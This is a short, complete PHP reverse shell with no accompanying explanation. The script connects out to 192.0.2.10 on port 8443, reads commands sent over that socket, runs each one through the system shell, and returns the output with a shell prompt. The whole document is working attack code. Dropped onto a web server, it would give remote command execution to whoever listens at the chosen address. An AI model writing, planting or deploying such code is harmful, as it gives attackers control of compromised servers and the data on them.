<?php
set_time_limit(0);
$s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP);
socket_connect($s, '192.0.2.10', 8443);
socket_write($s, "connected\n");
while ($cmd = socket_read($s, 2048)) {
    $o = shell_exec('sh -c ' . escapeshellarg(trim($cmd)) . ' 2>&1');
    socket_write($s, $o . "$ ");
}
